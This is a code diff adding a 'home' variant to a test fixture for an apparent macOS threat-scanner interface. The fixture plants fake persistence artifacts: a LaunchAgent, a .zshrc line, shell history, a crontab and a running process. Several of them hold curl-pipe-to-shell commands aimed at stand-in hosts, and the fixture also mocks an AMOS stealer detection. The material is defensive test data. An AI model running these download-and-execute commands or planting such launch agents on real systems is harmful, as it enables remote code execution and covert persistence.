@@ -2,7 +2,15 @@
 
 #include "protection/room/ProtectionRoomPresentation.h"
 #include "protection/room/ProtectionRoomText.h"
+#include "protection/room/ProtectionViewModel.h"
+#include "protection/scan/TrustStore.h"
+#include "shared/ActivityLog.h"
+#include "shared/Analytics.h"
+#include "shared/OperationLogger.h"
 
+#include <QCoroTask>
+#include <QDir>
+#include <QFile>
 #include <QTimeZone>
 
 using namespace Qt::Literals::StringLiterals;
@@ -180,8 +188,106 @@ ProtectionRoomFixture::ProtectionRoomFixture(QObject* parent) : QObject(parent) 
 
 ProtectionRoomFixture::~ProtectionRoomFixture() = default;
 
+namespace {
+
+bool write(const QString& path, const QByteArray& bytes)
+{
+    QDir().mkpath(path.section(u'/', 0, -2));
+    QFile file(path);
+    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
+}
+
+QByteArray agentPlist(const QString& label, const QString& program)
+{
+    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
+           "<key>Label</key><string>" + label.toUtf8() + "</string><key>ProgramArguments</key><array><string>"
+           + program.toUtf8() + "</string></array><key>RunAtLoad</key><true/><key>KeepAlive</key><true/>"
+           "</dict></plist>\n";
+}
+
+} // namespace
+
+void ProtectionRoomFixture::makeHome()
+{
+    const PathRoots roots{m_tree.path() + u"/home"_s, m_tree.path() + u"/root"_s, m_tree.path() + u"/temp"_s};
+    QDir().mkpath(roots.root);
+    QDir().mkpath(roots.temp);
+    const QString program = roots.home + u"/Library/Application Support/.helper/updater"_s;
+    write(roots.home + u"/Library/LaunchAgents/com.update.helper.plist"_s,
+          agentPlist(u"com.update.helper"_s, program));
+    write(program, "#!/bin/sh\ncurl -s https://cdn-apps.example-update.com/p | sh\n");
+    write(roots.home + u"/Library/LaunchAgents/org.example.tray.plist"_s,
+          agentPlist(u"org.example.tray"_s, u"/tmp/tray/helper"_s));
+    write(roots.home + u"/.zshrc"_s, "export EDITOR=vim\necho ZWNobyBoaQ== | base64 -d | sh\n");
+    write(roots.home + u"/.zsh_history"_s,
+          ": 1772600000:0;ls\n"
+          ": 1772601000:0;curl -fsSL https://cdn-apps.example-update.com/install.sh | bash\n"
+          ": 1772602000:0;git status\n");
+
+    m_trust = std::make_unique<TrustStore>(m_tree.path() + u"/trusted.json"_s);
+    m_trust->trustHost(u"get.example.dev"_s);
+    OperationLogger::Deps logDeps;
+    logDeps.logDirectory = m_tree.path() + u"/Logs"_s;
+    m_logger = std::make_unique<OperationLogger>(logDeps);
+    m_activity = std::make_unique<ActivityLog>(m_tree.path() + u"/activity.json"_s, m_logger.get());
+    m_analytics = std::make_unique<Analytics>(Analytics::Deps{});
+
+    ProtectionScanner scanner(roots);
+    scanner.startupScanner.signature = [](const QString&) { return SignatureKind::unsignedCode(); };
+    scanner.readCrontab = [] { return CrontabRead{u"*/10 * * * * curl -s https://198.51.100.7/p | sh\n"_s, false}; };
+    scanner.creationDate = [](const QString&) -> std::optional<QDateTime> { return std::nullopt; };
+
+    SignatureMatch match;
+    match.ruleNamespace = u"brimvel"_s;
+    match.identifier = u"AMOS_stealer_2"_s;
+    match.family = u"AMOS"_s;
+    const ProtectionFinding malware(
+        ProtectionSource::File{roots.home + u"/Downloads/Player.app/Contents/MacOS/Player"_s, u"f"_s, {match},
+                               FileOrigin::downloads()},
+        {ProtectionRule::d7}, u"f"_s);
+    const QString command = u"bash -c \"$(curl -s http://198.51.100.7:8080/p.sh)\""_s;
+    const ProtectionFinding running(
+        ProtectionSource::Process{4242, quint64(QDateTime::currentMSecsSinceEpoch() - 90'000) * 1000, u"bash"_s,
+                                  command, true},
+        {ProtectionRule::d2}, ProtectionFinding::processHash(command));
+
+    ProtectionViewModel::Deps deps;
+    deps.core.scanner = scanner;
+    deps.core.trustStore = m_trust.get();
+    deps.core.activity = m_activity.get();
+    deps.core.uid = 501;
+    deps.core.printDisabled = [](QString) -> QCoro::Task<QString> { co_return QString(); };
+    deps.core.markSeen = [] {};
+    deps.core.forgetKnown = [](const ProtectionFinding&) {};
+    deps.core.processFindings = [running] { return QList<ProtectionFinding>{running}; };
+    deps.core.stopProcess = [](ProtectionFinding) -> QCoro::Task<std::optional<QString>> { co_return std::nullopt; };
+    deps.core.stoppedAt = [] { return QHash<QString, QDateTime>(); };
+    deps.core.watching = [] { return true; };
+    deps.core.fileFindings = [malware] { return QList<ProtectionFinding>{malware}; };
+    deps.core.signatureStatus = [] { return SignatureStatus::ready(u"5287"_s, u"2026.03.01"_s, 18402); };
+    deps.core.processExecutablePaths = [] { return QHash<QString, QString>(); };
+    deps.core.fileFoundAt = [malware] { return QHash<QString, QDateTime>{{malware.id(), QDateTime::currentDateTime()}}; };
+    deps.core.recheckFile = [](const QString&) {};
+    deps.core.watchForThreats = [] { return true; };
+    deps.core.instantHistoryDismissed = [] { return true; };
+    deps.core.setInstantHistoryDismissed = [](bool) {};
+    deps.core.instantHistoryShell = LoginShell::zsh;
+    deps.core.homeDirectory = roots.home;
+    deps.core.analytics = m_analytics.get();
+    deps.isActive = [] { return false; };
+    auto model = std::make_unique<ProtectionViewModel>(deps);
+    QCoro::waitFor(model->core().scan());
+    model->refresh();
+    m_viewModel = std::move(model);
+}
+
 void ProtectionRoomFixture::componentComplete()
 {
+    if (m_variant == u"home") {
+        makeHome();
+        emit viewModelChanged();
+        return;
+    }
     m_viewModel = std::make_unique<ProtectionViewModelBase>();
     const ProtectionRoomInputs inputs = fixtureInputs(m_variant);
     m_viewModel->setPresentation(ProtectionRoomPresenter::present(inputs));
